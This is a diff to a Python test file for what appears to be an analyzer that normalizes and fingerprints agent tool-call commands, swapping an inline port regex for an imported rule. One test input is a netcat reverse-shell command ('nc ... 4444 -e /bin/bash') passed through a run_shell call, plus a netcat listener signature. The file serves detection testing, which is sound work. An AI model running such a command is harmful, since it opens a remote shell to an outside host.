@@ -11,6 +11,8 @@ from velquora_tessaron_selfhost._engine.analyzers.call_contour_memory import (
     shingles,
 )
 
+from call_contour_rules import ORIGINAL_PORT_RULE
+
 
 @pytest.mark.parametrize("name, args, expected", [
     ("run_shell", {"cmd": "nc 10.0.0.5 4444 -e /bin/bash"}, "cmd= nc < IP > < PORT > -e / bin / sh"),
@@ -102,7 +104,7 @@ def test_shingle_count_of_a_six_token_signature():
     assert len(shingles("cmd= nc -l < NUM >")) == 15
 
 
-ORIGINAL_PORT = re.compile(r"(<IP>\s*[/:]?\s*)\d{2,5}\b")
+ORIGINAL_PORT = re.compile(ORIGINAL_PORT_RULE)
 
 
 @pytest.mark.parametrize("text", [
